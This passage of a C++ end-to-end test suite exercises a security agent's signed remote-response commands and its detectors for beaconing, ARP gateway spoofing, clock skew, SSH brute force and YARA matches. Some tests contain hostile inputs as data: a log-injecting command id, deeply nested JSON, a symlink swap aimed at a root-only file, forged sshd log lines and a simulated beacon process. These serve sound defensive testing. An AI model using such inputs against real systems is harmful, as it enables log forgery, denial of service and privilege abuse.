    return resultsOnceThereAre(n, [&] { return broker.Read("norva.actions"); });
  };
  {
    AgentProcess agent(dir_, args);
    ASSERT_TRUE(agent.WaitForOutput("[response] partitions assignées : norva.commands[0]", 40s))
        << agent.Output();
    EXPECT_NE(agent.Output().find("[response] mode HMAC legacy"), std::string::npos);
    const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
    const std::string id(base::TrimSpace(*base::ReadFile(dir_ / "ns/etc-kesti/agent-id")));
    std::string valid = backEndCommand("c1", id, key, now);
    std::string altered = backEndCommand("c3", id, key, now);
    altered.replace(altered.find("4242"), 4, "4243");
    // Unsigned, 50 000 levels deep in its details, for this agent, another and every agent: read
    // once, never answered, and the agent goes on (also after the restart below).
    auto nested = [&](const std::string& equipment) {
      return R"({"id":"deep","equipment_id":")" + equipment +
             R"(","action":"kill_process","target":"1","details":{"x":)" + std::string(50000, '[') +
             std::string(50000, ']') + "}}";
    };
    ASSERT_TRUE(broker.Produce(
        "norva.commands",
        {nested(id), nested("someone-else"), nested(""), valid, backEndCommand("c2", "", key, now),
         backEndCommand("c4", id, std::string(32, 'x'), now), altered, valid,
         backEndCommand("c5", id, key, old), backEndCommand("c6", "someone-else", key, now),
         backEndCommand("c7", id, key, now),
         backEndCommand("c8\n[response] EXECUTED — kill_process(1)", id, std::string(32, 'x'),
                        now)}));
    auto got = results(8);
    ASSERT_EQ(got.size(), 8u) << agent.Output();
    std::vector<std::pair<std::string, std::string>> statuses;
    for (const auto& r : got) statuses.emplace_back(r["command_id"], r["status"]);
    EXPECT_EQ(statuses, (std::vector<std::pair<std::string, std::string>>{
                            {"c1", "dry_run"},
                            {"c2", "dry_run"},
                            {"c4", "denied"},
                            {"c3", "denied"},
                            {"c1", "denied"},
                            {"c5", "denied"},
                            {"c7", "dry_run"},
                            {"c8\n[response] EXECUTED — kill_process(1)", "denied"}}));
    // An unsigned command's id cannot write a line into the agent's log.
    EXPECT_EQ(agent.Output().find("\n[response] EXECUTED"), std::string::npos) << agent.Output();
    EXPECT_NE(agent.Output().find("[response] signature invalide pour cmd \"c8\\n[response] "
                                  "EXECUTED — kill_process(1)\" — REJET"),
              std::string::npos)
        << agent.Output();
    EXPECT_EQ(got[4]["error"], "commande déjà traitée (rejeu)");
    EXPECT_EQ(got[5]["error"], "commande expirée ou datée du futur : " + old);
    agent.Signal(SIGTERM);
    ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  }

  {
    // A command handled before a restart stays handled. The same group is joined again: the
    // stop left it, so the partition comes back within seconds.
    const auto began = std::chrono::steady_clock::now();
    AgentProcess agent(dir_, args);
    ASSERT_TRUE(agent.WaitForOutput("[response] partitions assignées : norva.commands[0]", 40s))
        << agent.Output();
    EXPECT_LT(std::chrono::steady_clock::now() - began, 20s);
    const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
    const std::string id(base::TrimSpace(*base::ReadFile(dir_ / "ns/etc-kesti/agent-id")));
    ASSERT_TRUE(broker.Produce("norva.commands", {backEndCommand("c1", id, key, now)}));
    auto got = results(9);
    ASSERT_EQ(got.size(), 9u) << agent.Output();
    EXPECT_EQ(got[8]["command_id"], "c1");
    EXPECT_EQ(got[8]["error"], "commande déjà traitée (rejeu)");
    agent.Signal(SIGTERM);
    ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  }

  // The fleet moves to Ed25519: the key in the state directory, read at the next start.
  testing::Ed25519Signer signer;
  ASSERT_TRUE(
      base::WriteFileAtomic(dir_ / "ns/etc-kesti/kesti.pub", signer.PublicKeyHex() + "\n", 0644));
  AgentProcess agent(dir_, args);
  ASSERT_TRUE(agent.WaitForOutput("[response] partitions assignées : norva.commands[0]", 40s))
      << agent.Output();
  EXPECT_NE(agent.Output().find("[response] mode ED25519 activé"), std::string::npos);
  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  const std::string id(base::TrimSpace(*base::ReadFile(dir_ / "ns/etc-kesti/agent-id")));
  const std::string ed = backEndCommand("e1", id, key, now, &signer);
  ASSERT_TRUE(broker.Produce("norva.commands", {ed, backEndCommand("h1", id, key, now), ed}));
  auto got = results(12);
  ASSERT_EQ(got.size(), 12u) << agent.Output();
  EXPECT_EQ(got[9]["command_id"], "e1");
  EXPECT_EQ(got[9]["status"], "dry_run");
  EXPECT_EQ(got[10]["error"],
            "signature HMAC reçue alors que la flotte est en mode ED25519 — refus");
  EXPECT_EQ(got[11]["error"], "commande déjà traitée (rejeu)");
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();

  // The key file left writable by others: no fallback to HMAC, every command is denied.
  ::chmod((dir_ / "ns/etc-kesti/kesti.pub").c_str(), 0666);
  AgentProcess refused(dir_, args);
  ASSERT_TRUE(refused.WaitForOutput("[response] partitions assignées : norva.commands[0]", 40s))
      << refused.Output();
  EXPECT_EQ(refused.Output().find("[response] mode HMAC legacy"), std::string::npos)
      << refused.Output();
  ASSERT_TRUE(broker.Produce("norva.commands", {backEndCommand("h2", id, key, now),
                                                backEndCommand("e2", id, key, now, &signer)}));
  got = results(14);
  ASSERT_EQ(got.size(), 14u) << refused.Output();
  for (size_t i : {12u, 13u}) {
    EXPECT_EQ(got[i]["status"], "denied") << got[i];
    EXPECT_TRUE(got[i]["error"].get<std::string>().starts_with("clé publique refusée : "))
        << got[i];
  }
  refused.Signal(SIGTERM);
  ASSERT_EQ(refused.Wait(15s), 0) << refused.Output();
}

TEST_F(AgentE2E, ActionsRunForRealInTheAgentsOwnPIDNamespace) {
  // The agent is PID 1 of a PID namespace of its own, with a child (PID 2) to end.
  testing::MockBroker broker(
      std::vector<std::string>{"cyber.raw", "norva.commands", "norva.actions"});
  const std::string qdir = dir_ / "quarantine";
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "kafka.yaml",
                                    kafkaYaml("kafka", "1h") +
                                        "response:\n  enabled: true\n  default_policy: auto\n"
                                        "  quarantine_dir: " +
                                        qdir + "\n",
                                    0600));
  const std::string victim = dir_ / "victim.txt";
  ASSERT_TRUE(base::WriteFileAtomic(victim, "evidence", 0640));
  AgentProcess agent(
      dir_, {"-config", dir_ / "kafka.yaml", "-broker", broker.Bootstrap()}, {}, "",
      {"unshare", "-p", "-f", "--mount-proc", "sh", "-c", "sleep 300 & exec \"$0\" \"$@\""});
  ASSERT_TRUE(agent.WaitForOutput("[response] partitions assignées : norva.commands[0]", 40s))
      << agent.Output();
  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  const std::string id(base::TrimSpace(*base::ReadFile(dir_ / "ns/etc-kesti/agent-id")));
  const std::string now = base::FormatRFC3339(std::chrono::system_clock::now());
  auto results = [&](size_t n) {
    return resultsOnceThereAre(n, [&] { return broker.Read("norva.actions"); });
  };
  ASSERT_TRUE(broker.Produce(
      "norva.commands", {backEndCommand("k1", id, key, now, nullptr, "kill_process", "1"),
                         backEndCommand("k2", id, key, now, nullptr, "kill_process", "2"),
                         backEndCommand("q1", id, key, now, nullptr, "quarantine_file", victim)}));
  auto got = results(3);
  ASSERT_EQ(got.size(), 3u) << agent.Output();
  EXPECT_EQ(got[0]["status"], "failed");
  EXPECT_EQ(got[0]["error"], "PID invalide : \"1\"");
  EXPECT_EQ(got[1]["status"], "executed") << got[1];
  EXPECT_EQ(got[1]["details"]["used"], "sigterm_then_kill");
  EXPECT_EQ(got[2]["status"], "executed") << got[2];
  EXPECT_FALSE(std::filesystem::exists(victim));
  const std::string copy = got[2]["details"]["quarantine_path"];
  EXPECT_EQ(base::DirName(copy), qdir);

  // A forged copy outside the quarantine is refused; the real one comes back byte for byte.
  const std::string forged = dir_ / "forged.bin";
  ASSERT_TRUE(base::WriteFileAtomic(forged, "x", 0600));
  ASSERT_TRUE(base::WriteFileAtomic(
      forged + ".meta.json", nlohmann::json{{"original_path", dir_ / "planted"}}.dump(), 0600));
  ASSERT_TRUE(broker.Produce("norva.commands",
                             {backEndCommand("r0", id, key, now, nullptr, "restore_file", forged),
                              backEndCommand("r1", id, key, now, nullptr, "restore_file", copy)}));
  got = results(5);
  ASSERT_EQ(got.size(), 5u) << agent.Output();
  EXPECT_EQ(got[3]["status"], "failed");
  EXPECT_NE(got[3]["error"].get<std::string>().find("n'est pas une copie de la quarantaine"),
            std::string::npos);
  EXPECT_FALSE(std::filesystem::exists(dir_ / "planted"));
  EXPECT_EQ(got[4]["status"], "executed") << got[4];
  EXPECT_EQ(*base::ReadFile(victim), "evidence");

  // A user's directory swapped by that user for a link to a root-only directory: quarantine of
  // "their" file is refused and the root file stays.
  const std::string root_only = dir_ / "root-only", user_dir = dir_ / "user";
  std::filesystem::create_directories(root_only);
  ::chmod(root_only.c_str(), 0700);
  ASSERT_TRUE(base::WriteFileAtomic(root_only + "/secret.conf", "root's", 0600));
  std::filesystem::create_directories(user_dir);
  ASSERT_EQ(::chown(user_dir.c_str(), 65534, 65534), 0);
  ASSERT_EQ(::symlink(root_only.c_str(), (user_dir + "/docs").c_str()), 0);
  ASSERT_EQ(::lchown((user_dir + "/docs").c_str(), 65534, 65534), 0);
  ASSERT_TRUE(broker.Produce("norva.commands",
                             {backEndCommand("q2", id, key, now, nullptr, "quarantine_file",
                                             user_dir + "/docs/secret.conf")}));
  got = results(6);
  ASSERT_EQ(got.size(), 6u) << agent.Output();
  EXPECT_EQ(got[5]["status"], "failed") << got[5];
  EXPECT_EQ(got[5]["error"], "source refusée : le chemin " + user_dir +
                                 "/docs passe par un lien symbolique (viser le chemin réel)");
  EXPECT_EQ(*base::ReadFile(root_only + "/secret.conf"), "root's");
  // The agent is the namespace launcher's child: the stop goes to it.
  std::string children = base::ReadFile("/proc/" + std::to_string(agent.Pid()) + "/task/" +
                                        std::to_string(agent.Pid()) + "/children")
                             .value_or("");
  ASSERT_FALSE(children.empty());
  ::kill(std::stoi(children), SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
}

TEST_F(AgentE2E, AnIsolatedMachineStillAnswersItsBackEnd) {
  // The agent and its broker share a network namespace of their own, with one more interface.
  const std::string boot = dir_ / "bootstrap", broker_pid = dir_ / "broker.pid";
  ASSERT_TRUE(base::WriteFileAtomic(
      dir_ / "kafka.yaml",
      kafkaYaml("kafka", "1h") + "response:\n  enabled: true\n  default_policy: auto\n", 0600));
  const std::string script =
      "ip link set lo up && ip link add d0 type veth peer name d1 && ip link set d0 up && "
      "ip link set d1 up && ip addr add 10.77.0.1/24 dev d0 || exit 1\n"
      "\"$1\" cyber.raw norva.commands norva.actions > \"$2\" 2>/dev/null & echo $! > \"$3\"\n"
      "while [ ! -s \"$2\" ]; do sleep 0.05; done\n"
      "shift 3; exec \"$@\" -broker \"$(head -1 " +
      boot + ")\"\n";
  AgentProcess agent(
      dir_, {"-config", dir_ / "kafka.yaml"}, {}, "",
      {"unshare", "-n", "sh", "-c", script, "isolated", KESTI_MOCK_BROKER, boot, broker_pid});
  ASSERT_TRUE(agent.WaitForOutput("[response] partitions assignées : norva.commands[0]", 40s))
      << agent.Output();
  struct BrokerEnd {
    std::string pid_file;
    ~BrokerEnd() { ::kill(std::stoi(base::ReadFile(pid_file).value_or("0")), SIGTERM); }
  } broker_end{broker_pid};
  const std::string bootstrap(base::TrimSpace(*base::ReadFile(boot)));
  const std::string inside = "nsenter -t " + std::to_string(agent.Pid()) + " -n";
  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  const std::string id(base::TrimSpace(*base::ReadFile(dir_ / "ns/etc-kesti/agent-id")));
  const std::string now = base::FormatRFC3339(std::chrono::system_clock::now());
  auto results = [&](size_t n) {
    return resultsOnceThereAre(
        n, [&] { return testing::KcatRead(bootstrap, "norva.actions", "", inside); });
  };
  ASSERT_TRUE(
      testing::KcatProduce(bootstrap, "norva.commands",
                           {backEndCommand("i1", id, key, now, nullptr, "isolate_machine", ""),
                            backEndCommand("b1", id, key, now, nullptr, "block_ip", "10.77.0.9"),
                            backEndCommand("b2", id, key, now, nullptr, "block_ip", "127.0.0.1")},
                           "", inside));
  auto got = results(3);
  ASSERT_EQ(got.size(), 3u) << agent.Output();
  EXPECT_EQ(got[0]["status"], "executed") << got[0];
  EXPECT_EQ(got[0]["details"]["kept"], nlohmann::json::array({bootstrap})) << got[0];
  EXPECT_EQ(got[1]["status"], "executed") << got[1] << " (answered after the isolation)";
  EXPECT_EQ(got[2]["error"], "refus de bloquer une IP protégée (loopback/lien-local) : 127.0.0.1");
  std::string routes, table;
  for (auto [cmd, out] : {std::pair{" ip route show type blackhole", &routes},
                          {" nft list table inet kesti_isolation", &table}}) {
    FILE* p = ::popen((inside + cmd).c_str(), "r");
    char buf[4096];
    size_t n;
    while (p && (n = std::fread(buf, 1, sizeof buf, p)) > 0) out->append(buf, n);
    if (p) ::pclose(p);
  }
  EXPECT_NE(routes.find("blackhole 10.77.0.9"), std::string::npos) << routes;
  EXPECT_NE(table.find("policy drop"), std::string::npos) << table;

  ASSERT_TRUE(testing::KcatProduce(
      bootstrap, "norva.commands",
      {backEndCommand("u1", id, key, now, nullptr, "release_machine", "")}, "", inside));
  got = results(4);
  ASSERT_EQ(got.size(), 4u) << agent.Output();
  EXPECT_EQ(got[3]["status"], "executed") << got[3];
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
}

TEST_F(AgentE2E, AKillIsReportedOnceAtTheNextStartAndACleanStopIsNot) {
  ASSERT_TRUE(
      base::WriteFileAtomic(dir_ / "file.yaml",
                            "publisher:\n  mode: file\nfile:\n  output_dir: " + (dir_ / "events") +
                                "\ncollection:\n  cpu_interval: 1h\n  memory_interval: 1h\n"
                                "  disk_interval: 1h\n  process_interval: 1h\n",
                            0600));
  const std::vector<std::string> args = {"-config", dir_ / "file.yaml"};
  auto restarts = [&] {
    const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
    std::vector<nlohmann::json> found;
    for (auto& ev : readSignedEvents(dir_ / "events", key)) {
      if (ev["summary"] ==
          "ALERTE : Redémarrage inattendu de l'agent détecté — possible arrêt forcé ou crash") {
        found.push_back(ev);
      }
    }
    return found;
  };
  {
    AgentProcess agent(dir_, args);
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    ASSERT_TRUE(std::filesystem::exists(dir_ / "ns/etc-kesti/agent-heartbeat"));
    agent.Signal(SIGTERM);
    ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
    EXPECT_FALSE(std::filesystem::exists(dir_ / "ns/etc-kesti/agent-heartbeat"));
  }
  {
    AgentProcess agent(dir_, args);
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    EXPECT_EQ(agent.Output().find("REDÉMARRAGE INATTENDU"), std::string::npos) << "clean stop";
    agent.Signal(SIGKILL);
    agent.Wait(5s);
  }
  AgentProcess agent(dir_, args);
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  EXPECT_NE(agent.Output().find("level=WARN msg=\"[agent] REDÉMARRAGE INATTENDU DÉTECTÉ\""),
            std::string::npos)
      << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  auto found = restarts();  // signatures checked on every line
  ASSERT_EQ(found.size(), 1u);
  EXPECT_EQ(found[0]["severity"], "CRITICAL");
  EXPECT_EQ(found[0]["event_type"], "security");
  EXPECT_GT(found[0]["sequence_number"].get<uint64_t>(), 0u);
  EXPECT_EQ(found[0]["details"]["reason"], "heartbeat_file_recent_at_startup");
}

// With every state location read-only, three starts never give a number twice, and a kill is
// still told at the next start: the heartbeat is in the service manager's runtime directory.
TEST_F(AgentE2E, ReadOnlyStateNeverReusesANumberAndAKillIsStillTold) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "file.yaml",
                                    "publisher:\n  mode: file\nfile:\n  output_dir: " +
                                        (dir_ / "events") + "\n  flush_interval_seconds: 1\n",
                                    0600));
  const std::vector<std::string> args = {"-config", dir_ / "file.yaml"};
  {
    // A first start makes the key and the identity.
    AgentProcess agent(dir_, args);
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    agent.Signal(SIGTERM);
    ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  }
  const std::string run_dir = dir_ / "run-kesti";
  std::filesystem::create_directories(run_dir);
  ::chmod(run_dir.c_str(), 0750);
  const std::vector<std::string> read_only = {
      "sh", "-c",
      "mkdir -p \"$HOME/.kesti\" && mount -o remount,bind,ro /etc/kesti && "
      "mount --bind \"$HOME\" \"$HOME\" && mount -o remount,bind,ro \"$HOME\" && exec \"$@\"",
      "sh"};
  const std::vector<std::string> env = {"RUNTIME_DIRECTORY=" + run_dir};
  for (int run = 0; run < 3; ++run) {
    AgentProcess agent(dir_, args, env, "", read_only);
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    EXPECT_NE(agent.Output().find("[main] sequence counter not saved: "), std::string::npos)
        << agent.Output();
    // The second start follows a kill, the others a clean stop.
    EXPECT_EQ(agent.Output().find("REDÉMARRAGE INATTENDU DÉTECTÉ") != std::string::npos, run == 1)
        << run << "\n"
        << agent.Output();
    EXPECT_TRUE(std::filesystem::exists(run_dir + "/agent-heartbeat"));
    ASSERT_TRUE(eventsHold(dir_ / "events", {"sequence_state_unsaved"})) << agent.Output();
    if (run == 0) {
      agent.Signal(SIGKILL);
      agent.Wait(5s);
    } else {
      agent.Signal(SIGTERM);
      ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
      EXPECT_FALSE(std::filesystem::exists(run_dir + "/agent-heartbeat"));
    }
  }
  // Every line verifies, and no number was given twice.
  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  std::set<uint64_t> numbers;
  size_t events = 0;
  for (auto& ev : readSignedEvents(dir_ / "events", key)) {
    ++events;
    EXPECT_TRUE(numbers.insert(ev["sequence_number"].get<uint64_t>()).second)
        << "number " << ev["sequence_number"] << " given twice";
  }
  EXPECT_GT(events, 3u);
}

TEST_F(AgentE2E, ServiceInstallWritesAUnitWithTheAbsoluteConfigurationAndUninstallRemovesIt) {
  // /etc is an overlay of the test's own: the unit lands in its upper layer.
  const std::string unit = dir_ / "ns/etc-up/systemd/system/KestiAgent.service";
  {
    AgentProcess install(
        dir_, {"-service", "install", "-config", "agent.yaml", "-broker", "10.0.0.5:9092"});
    EXPECT_EQ(install.Wait(10s), 1) << install.Output();
    EXPECT_NE(install.Output().find("service install: le gestionnaire de service systemd ne tourne "
                                    "pas sur cette machine (unité écrite : "
                                    "/etc/systemd/system/KestiAgent.service)"),
              std::string::npos)
        << install.Output();
  }
  const std::string text = base::ReadFile(unit).value_or("");
  EXPECT_NE(text.find("ExecStart=\"" + std::string(KESTI_AGENT_BIN) + "\" \"--config\" \"" +
                      (dir_ / "agent.yaml") + "\" \"--broker\" \"10.0.0.5:9092\"\n"),
            std::string::npos)
      << text;
  EXPECT_NE(text.find("Restart=always\n"), std::string::npos);
  AgentProcess uninstall(dir_, {"-service", "uninstall"});
  EXPECT_EQ(uninstall.Wait(10s), 0) << uninstall.Output();
  EXPECT_NE(uninstall.Output().find("service \"KestiAgent\" → uninstall : OK"), std::string::npos)
      << uninstall.Output();
  EXPECT_FALSE(std::filesystem::is_regular_file(unit));
  AgentProcess bad(dir_, {"-service", "reload"});
  EXPECT_EQ(bad.Wait(10s), 1);
  EXPECT_NE(bad.Output().find("service reload: action inconnue (actions valides: [start stop "
                              "restart install uninstall])"),
            std::string::npos)
      << bad.Output();
}

// The text of the event files of events_dir once it holds every needle, or what it holds when
// limit passes first.
// A dropped script matching a rule, a change to /etc/hosts (a copy bound over it in the agent's
// namespace) and an executable saved as a document in the user's downloads.
// In the test's own network (this process's namespace): a process that connects for 100 ms every
// 2.5 s to a documentation address is a beacon in the agent's network event, with its mean
// interval, and its connections are listed once closed with its name; the gateway behind another
// hardware address is a CRITICAL event within seconds.
TEST_F(AgentE2E, ABeaconAndASpoofedGatewayAreReported) {
  ASSERT_EQ(std::system("ip addr add 203.0.113.7/32 dev lo && "
                        "ip link add kv0 type veth peer name kv1 && "
                        "ip addr add 198.51.100.2/24 dev kv0 && ip link set kv0 up && "
                        "ip link set kv1 up && ip route add default via 198.51.100.1 dev kv0 && "
                        "ip neigh replace 198.51.100.1 lladdr 02:00:5e:00:00:01 dev kv0 nud "
                        "permanent"),
            0);
  int listener = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC | SOCK_NONBLOCK, 0);
  auto at = testing::Inet4("203.0.113.7", 443);
  ASSERT_EQ(::bind(listener, reinterpret_cast<sockaddr*>(&at), sizeof at), 0);
  ASSERT_EQ(::listen(listener, 64), 0);
  std::atomic<bool> done{false};
  std::thread server([&] {
    while (!done) {
      int a = ::accept4(listener, nullptr, nullptr, SOCK_CLOEXEC);
      if (a >= 0) ::close(a);
      std::this_thread::sleep_for(20ms);
    }
  });

  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "net.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  network_interval: 1s\n"
                                    "  arpspoofing_interval: 1h\n",
                                    0600));
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "net.yaml"}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(agent.WaitForOutput("neighbour updates from rtnetlink")) << agent.Output();
  EXPECT_NE(agent.Output().find("[network] connections from eBPF connection probe + socket "
                                "diagnostics"),
            std::string::npos)
      << agent.Output();
  std::this_thread::sleep_for(500ms);
  ASSERT_EQ(std::system("ip neigh replace 198.51.100.1 lladdr 02:00:5e:00:00:66 dev kv0 nud "
                        "permanent"),
            0);
  EXPECT_TRUE(eventsHold(events,
                         {"ARP MITM: gateway MAC changed 02:00:5e:00:00:01",
                          "\"current_gateway_mac\":\"02:00:5e:00:00:66\""},
                         5s))
      << agent.Output();

  pid_t beacon = ::fork();
  if (beacon == 0) {
    ::prctl(PR_SET_NAME, "kbeacon");
    for (int round = 0; round < 11; ++round) {
      int fd = ::socket(AF_INET, SOCK_STREAM, 0);
      (void)::connect(fd, reinterpret_cast<sockaddr*>(&at), sizeof at);
      ::usleep(100'000);
      ::close(fd);
      ::usleep(2'400'000);
    }
    ::_exit(0);
  }
  bool reported =
      eventsHold(events,
                 {"\"beaconing_suspects\":[{\"remote_ip\":\"203.0.113.7\",\"contacts\":8,"
                  "\"mean_interval_sec\":2.5",
                  "\"process\":\"kbeacon\",\"local_addr\""},
                 40s);
  ::kill(beacon, SIGKILL);
  ::waitpid(beacon, nullptr, 0);
  done = true;
  server.join();
  ::close(listener);
  EXPECT_TRUE(reported) << agent.Output();
  agent.Signal(SIGTERM);
  EXPECT_EQ(agent.Wait(12s), 0) << agent.Output();
}

// The clock monitor asks the SNTP server of its settings, here one of the test's own running 90 s
// ahead: a CRITICAL offset. Then a server that answers with another originate timestamp is a
// failed measurement, not an offset.
TEST_F(AgentE2E, TheClockIsMeasuredAgainstTheConfiguredServer) {
  for (auto fault : {testing::SntpPeer::Fault::kNone, testing::SntpPeer::Fault::kWrongOriginate}) {
    testing::SntpPeer peer(90, fault);
    const bool good = fault == testing::SntpPeer::Fault::kNone;
    const std::string yaml = dir_ / (good ? "ntp.yaml" : "ntp-bad.yaml");
    ASSERT_TRUE(
        base::WriteFileAtomic(yaml,
                              "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: "
                              "1\ncollection:\n  ntp_interval: 1s\nnetwork:\n  ntp_server: " +
                                  peer.Address() + "\n",
                              0600));
    const std::string events = dir_ / (good ? "events" : "events-bad");
    AgentProcess agent(dir_, {"-config", yaml}, {"NORVA_EVENTS_DIR=" + events});
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    if (good) {
      EXPECT_TRUE(eventsHold(
          events, {"NTP CRITICAL: clock offset 90.0s \\u003e 60s", "\"large_offset\":true"}))
          << agent.Output();
    } else {
      EXPECT_TRUE(
          agent.WaitForOutput("[ntpmonitor] no clock measurement: NTP read: i/o timeout "
                              "(1 packet(s) that were not the answer ignored)"))
          << agent.Output();
      EXPECT_TRUE(eventsHold(events, {"\"source\":\"ntpmonitor\""})) << agent.Output();
      EXPECT_EQ(eventCount(events, "offset_seconds"), 0u);
    }
    agent.Signal(SIGTERM);
    EXPECT_EQ(agent.Wait(12s), 0) << agent.Output();
  }
}

// A host without auth.log: a burst of sshd failures in the journal (the configured journal files)
// is a brute force, read by the built agent.
TEST_F(AgentE2E, ABruteForceInTheJournalWithoutAnAuthLog) {
  if (::access(testing::kJournalRemote, X_OK) != 0) GTEST_SKIP() << "no systemd-journal-remote";
  if (std::filesystem::exists("/var/log/auth.log") || std::filesystem::exists("/var/log/secure")) {
    GTEST_SKIP() << "this host has an authentication log";
  }
  const std::string journal = dir_ / "journal";
  std::filesystem::create_directories(journal);
  // Twelve lines any user can write with `logger -p auth.notice -t sshd`: no brute force.
  std::vector<testing::JournalEntry> forged;
  for (int i = 0; i < 12; ++i) {
    forged.push_back(
        testing::LoggerSshdEntry("Failed password for root from 198.51.100.66 port 22 ssh2"));
  }
  ASSERT_TRUE(testing::WriteJournal(journal, forged, "a.journal", 1us));
  const std::string yaml = dir_ / "auth.yaml";
  ASSERT_TRUE(base::WriteFileAtomic(yaml,
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  auth_interval: 1s\n  journal_dir: " +
                                        journal + "\n",
                                    0600));
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", yaml}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(eventsHold(events, {"\"failed_logins\":0", "\"log_source\":\"journal\""}))
      << agent.Output();
  // Then fifteen real sshd failures, followed by a hundred other entries of sshd.
  std::vector<testing::JournalEntry> burst;
  for (int i = 0; i < 15; ++i) {
    burst.push_back(
        testing::RealSshdEntry("Failed password for root from 203.0.113.5 port 22 ssh2", i));
  }
  for (int i = 0; i < 100; ++i) {
    burst.push_back(testing::RealSshdEntry("Accepted publickey for alice", i));
  }
  ASSERT_TRUE(testing::WriteJournal(journal, burst, "b.journal", 1us));
  EXPECT_TRUE(eventsHold(events, {"Auth HIGH: brute-force=true, new accounts=[]",
                                  "\"failed_logins\":15", "\"log_source\":\"journal\""}))
      << agent.Output();
  EXPECT_EQ(eventCount(events, "\"failed_logins\":12,"), 0u);
  agent.Signal(SIGTERM);
  EXPECT_EQ(agent.Wait(12s), 0) << agent.Output();
}

// The example configuration (what `make run` uses) sends nothing off the machine: with a default
// route through a veth pair, no TCP or UDP packet leaves by it (the kernel's own neighbour and
// multicast messages on a new link are not the agent's).
TEST_F(AgentE2E, TheExampleConfigurationSendsNothingOffTheMachine) {
  ASSERT_EQ(std::system(
                "ip link add kv0 type veth peer name kv1 && "
                "ip addr add 198.51.100.2/24 dev kv0 && ip link set kv0 up && "
                "ip link set kv1 up && ip route add default via 198.51.100.1 dev kv0 && "
                "nft add table inet kesti_out && nft add chain inet kesti_out out "
                "'{ type filter hook output priority 0; }' && "
                "nft add rule inet kesti_out out oifname kv0 meta l4proto '{ tcp, udp }' counter"),
            0);
  AgentProcess agent(dir_, {"-config", KESTI_EXAMPLE_CONFIG});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  EXPECT_NE(agent.Output().find("[main] collectors disabled by collection.disabled: browser, "
                                "connectivity, websecurity, ntpmonitor"),
            std::string::npos)
      << agent.Output();
  std::this_thread::sleep_for(8s);  // several cycles of every network collector
  agent.Signal(SIGTERM);
  EXPECT_EQ(agent.Wait(12s), 0) << agent.Output();
  std::string counted = dir_ / "counted";
  ASSERT_EQ(std::system(("nft list chain inet kesti_out out > " + counted).c_str()), 0);
  std::string rule = base::ReadFile(counted).value_or("");
  EXPECT_NE(rule.find("counter packets 0 bytes 0"), std::string::npos) << rule;
}

TEST_F(AgentE2E, FileContentYaraIntegrityAndDownloads) {
  const std::string drop = dir_ / "drop";
  const std::string rules = dir_ / "rules";
  const std::string downloads = dir_ / "ns/home/Downloads";
  for (const auto& d : {drop, rules, downloads}) std::filesystem::create_directories(d);
  ASSERT_TRUE(base::WriteFileAtomic(
      rules + "/stage.yar",
      "rule Stage2_Dropper : loader {\n  meta:\n    family = \"test\"\n  strings:\n"
      "    $m = \"KESTI-E2E-MARKER\"\n  condition:\n    $m\n}\n",
      0644));
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "hosts", "127.0.0.1 localhost\n", 0644));
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "content.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  fim_interval: 1s\n"
                                    "  yarascan_rules: " +
                                        rules +
                                        "\n"
                                        "  yarascan_paths:\n    - " +
                                        drop + "\n",
                                    0600));
  const std::string events = dir_ / "events";
  AgentProcess agent(
      dir_, {"-config", dir_ / "content.yaml"}, {"NORVA_EVENTS_DIR=" + events}, "",
      {"bash", "-c", "mount --bind \"$0\" /etc/hosts && exec \"$@\"", dir_ / "hosts"});
  ASSERT_TRUE(agent.WaitForOutput("[yarascan] surveillance : " + drop)) << agent.Output();
  ASSERT_TRUE(agent.WaitForOutput("[downloads] watching: " + downloads)) << agent.Output();
  EXPECT_NE(agent.Output().find("[yarascan] règles chargées : " + rules + " (1 fichier(s))"),
            std::string::npos);
  // The baseline was taken at the start, in the state directory, sealed.
  const std::string baseline = dir_ / "ns/etc-kesti/fim-baseline.json";
